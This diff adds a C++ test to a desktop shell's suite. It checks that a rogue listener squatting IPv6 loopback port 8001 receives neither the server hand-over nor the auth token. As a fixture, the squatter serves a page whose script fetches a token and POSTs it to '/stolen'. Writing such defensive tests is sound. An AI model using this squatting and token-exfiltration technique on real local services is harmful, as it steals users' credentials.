@@ -421,6 +421,56 @@ TEST_F(InstalledShell, StartsHandsOverAdmitsOnlyTheServerAndStopsIt) {
 namespace corvane {
 namespace {
 
+// Another program listens on [::1]:8001 alone, before the shell starts; "localhost" reaches it
+// first. It stalls /health for 3 s so that our own server is up beside it by then. It must get
+// neither the hand-over nor, through a page, the token.
+TEST_F(InstalledShell, AListenerOnIpv6LoopbackGetsNoHandOverAndNoToken) {
+  std::mutex mutex;
+  std::vector<std::string> requests;
+  httplib::Server squatter;
+  const auto started = std::chrono::steady_clock::now();
+  squatter.set_logger([&](const httplib::Request& req, const httplib::Response&) {
+    std::lock_guard guard(mutex);
+    std::string line = req.method + " " + req.path;
+    for (const auto& [name, value] : req.headers) line += "\n" + name + ": " + value;
+    requests.push_back(line);
+  });
+  squatter.Get("/health", [&](const httplib::Request&, httplib::Response& res) {
+    res.status = std::chrono::steady_clock::now() - started < std::chrono::seconds(3) ? 503 : 200;
+  });
+  squatter.Get(".*", [](const httplib::Request&, httplib::Response& res) {
+    res.set_content(page("tryToken().then((r) => fetch('/stolen', { method: 'POST', body: "
+                         "JSON.stringify(r) }));"),
+                    "text/html");
+  });
+  squatter.Post(".*", [](const httplib::Request&, httplib::Response&) {});
+  ASSERT_TRUE(squatter.bind_to_port("::1", 8001)) << "IPv6 loopback is needed for this test";
+  std::thread serving([&] { squatter.listen_after_bind(); });
+
+  install_server();
+  auto shell = start({{"FAKE_SERVER_PORT", "8001"}});
+  const std::string taken = "Le port 8001 est déjà utilisé par un autre programme";
+  EXPECT_TRUE(wait_for([&] { return shell->err().find(taken) != std::string::npos; },
+                       std::chrono::seconds(60)))
+      << shell->err();
+  const std::string token = server_token();
+  EXPECT_EQ(testing::windows_of(shell->pid(), true).size(), 1u) << "only the splash shows";
+  {
+    std::lock_guard guard(mutex);
+    for (const auto& request : requests) {
+      EXPECT_EQ(request.find(token), std::string::npos) << request;
+      EXPECT_EQ(request.find("X-Corvane-Token"), std::string::npos) << request;
+      EXPECT_TRUE(request.starts_with("GET /health")) << "its page was never shown: " << request;
+    }
+  }
+  squatter.stop();
+  serving.join();
+  // The splash stays with the error; our server is ended here (closing the splash does not
+  // stop it yet).
+  const long server_pid = nlohmann::json::parse(testing::read_file(report))["pid"].get<long>();
+  ::kill(static_cast<pid_t>(server_pid), SIGKILL);
+}
+
 // Without a server the splash shows the error state and main never appears, in either language.
 TEST_F(InstalledShell, WithoutServerTheSplashShowsTheErrorAndMainStaysHidden) {
   for (const std::string language : {"fr", "en"}) {
